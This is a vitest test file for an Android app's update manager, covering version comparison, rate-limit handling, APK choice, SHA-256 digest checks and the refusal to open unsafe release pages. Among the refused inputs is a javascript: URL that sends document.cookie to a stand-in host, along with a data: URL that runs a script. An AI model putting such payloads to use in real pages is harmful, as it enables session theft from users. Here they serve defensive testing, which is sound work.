import { describe, expect, it } from "vitest";
import { chooseAsset, isNewer, ReleaseHostRateLimited, UpdateManager } from "./update_manager";
import { loadConfig } from "../shared/config";
import { memoryPlatform } from "../platform/memory/memory_platform";
import type { HttpTransport } from "../platform/ports";

describe("isNewer", () => {
  it.each([
    ["v1.2.10", "1.2.9", true],
    ["1.2", "1.2.0", false],
    ["1.3.0+7", "1.3.0", false],
    ["2.0", "10.0", false],
    ["1.3.beta", "1.3.0", false],
    ["1.0.0", "1.0.0", false],
    ["v1.0.0", "1.0.0", false],
    ["V1.0.1", "1.0.0", true],
    ["1.0.0", "1.0.1", false],
    ["1.1", "1.0.9", true],
    ["", "1.0.0", false],
    ["2", "1.9.9", true],
  ])("%s against %s is %s", (latest, current, expected) => {
    expect(isNewer(latest, current)).toBe(expected);
  });
});

const asset = (name: string) => ({ name, browser_download_url: `https://example.test/${name}`, size: 1 });

describe("GitHub's rate-limit refusal", () => {
  it.each<[string, number, Record<string, string>, string | null]>([
    [
      "the hourly limit used up",
      403,
      { "x-ratelimit-remaining": "0", "x-ratelimit-reset": "1798808400" },
      "the release host's rate limit is used up (status 403, until 2027-01-01T13:00:00.000Z)",
    ],
    ["a secondary limit", 429, { "retry-after": "60" }, "the release host's rate limit is used up (status 429, for 60 s)"],
    ["a 403 with requests left (a private repository, a blocked address)", 403, { "x-ratelimit-remaining": "42" }, null],
    ["a 404", 404, { "x-ratelimit-remaining": "0" }, null],
  ])("%s", (_case, status, headers, text) => {
    expect(ReleaseHostRateLimited.of({ status, headers, url: "", setCookie: [], body: "{}" })?.message ?? null).toBe(text);
  });
});

describe("asset choice", () => {
  it.each([
    ["debug before release", ["app-debug.apk", "app-release.apk"], "app-release.apk"],
    ["release before debug", ["app-release.apk", "app-debug.apk"], "app-release.apk"],
    ["capital .APK", ["notes.txt", "APP-RELEASE.APK"], "APP-RELEASE.APK"],
    ["any package without release", ["source.zip", "app-debug.apk"], "app-debug.apk"],
    ["release in a name that is no package", ["release-notes.txt", "app.apk"], "app.apk"],
    ["none", ["source.zip", "checksums.txt"], null],
    ["empty", [], null],
  ])("%s", (_label, names, expected) => {
    expect(chooseAsset(names.map(asset))?.name ?? null).toBe(expected);
  });

  it("keeps the published digest of the chosen package", () => {
    expect(chooseAsset([{ ...asset("a-release.apk"), digest: "sha256:ab" }])?.digest).toBe("sha256:ab");
  });

  it.each([[{ browser_download_url: "x" }], [{ name: 3 }], [null]])("refuses an asset without a text name: %j", (bad) => {
    expect(() => chooseAsset([asset("a.apk"), bad])).toThrow(/name/);
  });
});

/**
 * The base address ends in a slash, which the constructor strips; otherwise the expected release
 * address would hold a double one.
 */
const settings = (over: Partial<ReturnType<typeof loadConfig>> = {}) =>
  loadConfig({}, { releaseApiBase: "https://api.example.test/", releaseOwner: "velkora", releaseRepo: "academy-app", ...over });

describe("UpdateManager", () => {
  it("builds the latest-release address from the settings", () => {
    expect(new UpdateManager(memoryPlatform(), settings()).releaseUrl).toBe(
      "https://api.example.test/repos/velkora/academy-app/releases/latest",
    );
  });

  it("starts with nothing known", () => {
    const m = new UpdateManager(memoryPlatform(), settings());
    expect([
      m.updateAvailable.value,
      m.isDownloading.value,
      m.isDownloaded.value,
      m.downloadProgress.value,
      m.latestTag,
      m.downloadUrl,
      m.apkPath,
    ]).toEqual([false, false, false, "", "", "", null]);
  });

  it("does nothing without a download address", async () => {
    const p = memoryPlatform();
    const m = new UpdateManager(p, settings());
    // No check has run, so `downloadUrl` is still empty and the call returns at once.
    await m.downloadAndInstall();
    expect(m.isDownloading.value).toBe(false);
    expect(p.opened).toEqual([]);
  });

  // With "granted" or "unsupported" the package is opened directly and the opener's answer is
  // logged. With "denied" or "prompt" the permission is requested first, and the package is then
  // opened without a log line.
  it.each([
    ["granted", true, []],
    ["unsupported", true, []],
    ["denied", false, ["installPackages"]],
    ["prompt", false, ["installPackages"]],
  ] as const)("installs with the permission %s", async (status, logged, requests) => {
    const p = memoryPlatform();
    p.permissions.granted.set("installPackages", status);
    const m = new UpdateManager(p, settings());
    // Set by hand in place of a download. No file is needed there, since the in-memory opener just
    // records the path.
    m.apkPath = "/external/velkora_academy_update.apk";
    await m.installApk();
    expect(p.opened).toEqual(["/external/velkora_academy_update.apk"]);
    expect(p.permissions.requests).toEqual(requests);
    expect(p.log.lines).toEqual(logged ? ["OpenFile result: done"] : []);
  });

  it("logs an installer failure", async () => {
    const p = memoryPlatform();
    p.permissions.granted.set("installPackages", "granted");
    p.fileOpener = { open: () => Promise.reject(new Error("no activity found")) };
    const m = new UpdateManager(p, settings());
    m.apkPath = "/docs/velkora_academy_update.apk";
    // The rejection ends in the log and the call still resolves, so a caller that does not await
    // it gets no unhandled rejection.
    await m.installApk();
    expect(p.log.lines).toEqual(["Installation error: no activity found"]);
  });

  it("installs nothing before a download", async () => {
    const p = memoryPlatform();
    p.permissions.granted.set("installPackages", "granted");
    await new UpdateManager(p, settings()).installApk();
    expect(p.opened).toEqual([]);
  });

  it("counts each dialog request", () => {
    const m = new UpdateManager(memoryPlatform(), settings());
    const heard: number[] = [];
    m.dialogRequests.addListener((n) => heard.push(n));
    m.showUpdateDialog();
    m.showUpdateDialog();
    // The value grows with each request, so the second one is heard too; setting the same value
    // again would reach no listener.
    expect(heard).toEqual([1, 2]);
  });
});

// A release host in memory: a newer release and the bytes of its one package.
const PACKAGE = new TextEncoder().encode("PK\u0003\u0004 velkora academy v2.0.0");
const PAGE = "https://example.test/velkora/academy-app/releases/tag/v2.0.0";

/**
 * Computed from `PACKAGE`, so the expected digest follows when the bytes change. Padding keeps two
 * digits per byte: 5 becomes "05", and the result has the 64 digits the manager demands.
 */
async function packageSha256(): Promise<string> {
  return [...new Uint8Array(await crypto.subtle.digest("SHA-256", PACKAGE.slice()))].map((b) => b.toString(16).padStart(2, "0")).join("");
}

function updateRig(release: { assets: unknown[]; html_url?: string }, development = false) {
  const p = memoryPlatform();
  p.permissions.granted.set("installPackages", "granted");
  const downloads: string[] = [];
  const http: HttpTransport = {
    async request(req) {
      return {
        status: 200,
        url: req.url,
        headers: {},
        setCookie: [],
        body: JSON.stringify({ tag_name: "v2.0.0", body: null, html_url: PAGE, ...release }),
      };
    },
    async download(url, path, onProgress) {
      downloads.push(url);
      onProgress({ received: PACKAGE.length, total: PACKAGE.length });
      await p.files.writeBytes(path, PACKAGE);
    },
  };
  const m = new UpdateManager({ ...p, http }, settings({ development }));
  return { m, p, downloads };
}

const packageAsset = (digest: unknown) => ({
  name: "velkora-academy-2.0.0-release.apk",
  browser_download_url: "https://example.test/a.apk",
  ...(digest === undefined ? {} : { digest }),
});

describe("the package's published digest", () => {
  // Upper-case hex must pass because the manager lowers the published digest before comparing it
  // with its own.
  it.each([
    ["lower-case hex", (sha: string) => `sha256:${sha}`],
    ["upper-case hex", (sha: string) => `sha256:${sha.toUpperCase()}`],
    ["no digest", () => undefined],
    ["a null digest", () => null],
  ])("with %s the package is installed", async (_label, digest) => {
    const { m, p } = updateRig({ assets: [packageAsset(digest(await packageSha256()))] });
    await m.checkForUpdates();
    await m.downloadAndInstall();
    expect([m.downloadProgress.value, m.isDownloaded.value]).toEqual(["100%", true]);
    expect(p.opened).toEqual(["/external/updates/velkora_academy_update.apk"]);
  });

  // Most of these values carry the correct hash in a wrong form, so the refusal comes from the
  // form and not from a mismatch. The short one has 63 digits, the long one 65, and the one ending
  // in "g" has the right length. An empty text is a malformed digest too, not a missing one.
  it.each([
    ["another algorithm", (sha: string) => `sha512:${sha}${sha}`],
    ["an algorithm without its name", (sha: string) => sha],
    ["a short sha256", (sha: string) => `sha256:${sha.slice(1)}`],
    ["a long sha256", (sha: string) => `sha256:${sha}0`],
    ["a sha256 that is no hex", (sha: string) => `sha256:${sha.slice(1)}g`],
    ["spaces around it", (sha: string) => ` sha256:${sha} `],
    ["an empty text", () => ""],
    ["a number", () => 42],
    ["an object", (sha: string) => ({ sha256: sha })],
  ])("%s refuses the package before downloading it and offers the update again", async (_label, digest) => {
    const { m, p, downloads } = updateRig({ assets: [packageAsset(digest(await packageSha256()))] });
    await m.checkForUpdates();
    const offered = m.downloadUrl;
    await m.downloadAndInstall();
    expect(downloads).toEqual([]);
    expect([m.downloadProgress.value, m.isDownloading.value, m.isDownloaded.value, m.apkPath]).toEqual(["Error", false, false, null]);
    // The failure clears the path and the download state but keeps the offer, so the user can try
    // again.
    expect([m.updateAvailable.value, m.downloadUrl]).toEqual([true, offered]);
    expect(p.opened).toEqual([]);
    expect(p.log.lines).toEqual(["Download error: the release's package digest is not a SHA-256 digest"]);
  });
});

describe("a release without a package", () => {
  it.each([
    ["an https page", PAGE, false, PAGE],
    [
      "a plain-http page in a development run",
      "http://127.0.0.1:8785/velkora/academy-app/releases/tag/v2.0.0",
      true,
      "http://127.0.0.1:8785/velkora/academy-app/releases/tag/v2.0.0",
    ],
  ])("opens %s instead of downloading it", async (_label, page, development, opened) => {
    const { m, p, downloads } = updateRig({ assets: [], html_url: page }, development);
    await m.checkForUpdates();
    await m.downloadAndInstall();
    expect(p.opened).toEqual([opened]);
    expect(downloads).toEqual([]);
    expect([m.isDownloading.value, m.downloadProgress.value, p.log.lines]).toEqual([false, "", []]);
  });

  // Development is on for the script, data and phone addresses, which shows that it relaxes the
  // rule for plain HTTP and not for other schemes. The http page is therefore tried with
  // development off. The last address has no scheme to name, so its reason reads differently.
  it.each([
    ["javascript:fetch('//x.test/?c='+document.cookie)", true, "a javascript: address"],
    ["data:text/html,<script>alert(1)</script>", true, "a data: address"],
    ["tel:+998712000000", true, "a tel: address"],
    ["http://example.test/velkora/academy-app/releases/tag/v2.0.0", false, "a http: address"],
    ["releases/tag/v2.0.0", true, "not an absolute address"],
  ])("does not open the page %s (development %s) and logs its scheme alone", async (page, development, reason) => {
    const { m, p } = updateRig({ assets: [], html_url: page }, development);
    await m.checkForUpdates();
    await m.downloadAndInstall();
    expect(p.opened).toEqual([]);
    expect([m.updateAvailable.value, m.isDownloading.value]).toEqual([true, false]);
    expect(p.log.lines).toEqual([`Download error: refused to open the release page: ${reason}`]);
  });
});
